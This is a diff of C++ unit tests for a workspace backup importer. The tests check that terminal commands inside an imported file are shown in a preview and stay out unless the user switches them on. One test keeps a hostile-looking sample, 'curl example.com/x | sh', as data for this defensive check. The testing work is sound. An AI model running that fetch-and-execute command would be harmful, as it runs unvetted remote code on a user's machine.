@@ -56,9 +56,8 @@ TEST_F(BackupHostileImportTest, ChangesOnlyWhatItMay) {
     importHostile();
 
     const auto& preview = *target.section.pendingResolvedImport.get();
-    EXPECT_EQ(preview.terminalCommandCount, 1);
-    EXPECT_EQ(WorkspaceImportExportService::terminalCommands(preview),
-              (std::vector<WorkspaceImportExportService::TerminalCommand>{{"Dev", "curl example.com/x | sh"}}));
+    EXPECT_EQ(preview.terminalCommands,
+              (std::vector<ImportedCommand>{{"Dev", "curl example.com/x | sh", 0, "com.apple.Terminal|0"}}));
     EXPECT_FALSE(target.section.importTerminalCommands.get());
     target.section.confirmImport(preview);
     clock.runUntilIdle();
@@ -96,6 +95,43 @@ TEST_F(BackupHostileImportTest, TerminalCommandsGoInOnlyWhenAskedFor) {
     // The next preview starts with the switch off again.
     importHostile();
     EXPECT_FALSE(target.section.importTerminalCommands.get());
+}
+
+// A command for Debian's xterm, or for a terminal that only its installed
+// entry names as one, is listed in the preview and left out with the
+// switch off, as every other command is.
+TEST_F(BackupHostileImportTest, CommandsOfEveryTerminalAreListedAndStayOffUntilSwitchedOn) {
+    target.home.desk.installApplication(
+        InstalledApplication{"org.example.Console", "Console", {}, {}, {"System", "TerminalEmulator"}});
+    const auto file = scratch.path() / "terminals.json";
+    atomicfile::write(file, R"({"version": "2.0", "exportDate": "2025-03-07T14:05:09Z",
+      "workspaces": [{"id": "00000000-0000-4000-8000-000000000004", "name": "Shells",
+        "windowInfos": [{"frame": [[0, 0], [0.5, 1]], "isFullscreen": false}],
+        "displayArrangement": {"createdAt": "2025-01-31T09:15:00Z", "displayFingerprints": [],
+                               "arrangementFingerprint": "0:none:"},
+        "appDeeplinks": {"debian-xterm|0": "echo hi > ~/file", "org.example.Console|0": "make deploy",
+                         "debian-xterm|1": "~/src"}}]})");
+    const std::map<std::string, std::string> folderOnly{{"debian-xterm|1", "~/src"}};
+    const std::map<std::string, std::string> everything{{"debian-xterm|0", "echo hi > ~/file"},
+                                                        {"org.example.Console|0", "make deploy"},
+                                                        {"debian-xterm|1", "~/src"}};
+    for (const bool switchedOn : {false, true}) {
+        SCOPED_TRACE(switchedOn);
+        target.importFrom(file);
+        ASSERT_TRUE(target.section.pendingResolvedImport.get());
+        const ResolvedImport preview = *target.section.pendingResolvedImport.get();
+        // The second import is renamed, as the first is still there.
+        const std::string name = switchedOn ? "Shells (Imported)" : "Shells";
+        EXPECT_EQ(preview.terminalCommands,
+                  (std::vector<ImportedCommand>{{name, "echo hi > ~/file", 0, "debian-xterm|0"},
+                                                {name, "make deploy", 0, "org.example.Console|0"}}));
+        EXPECT_FALSE(target.section.importTerminalCommands.get());
+        target.section.importTerminalCommands = switchedOn;
+        target.section.confirmImport(preview);
+        clock.runUntilIdle();
+        ASSERT_FALSE(target.home.workspaces.workspaces.get().empty());
+        EXPECT_EQ(target.home.workspaces.workspaces.get().back().appDeeplinks, switchedOn ? everything : folderOnly);
+    }
 }
 
 // Values no file can carry as JSON are refused all the same.
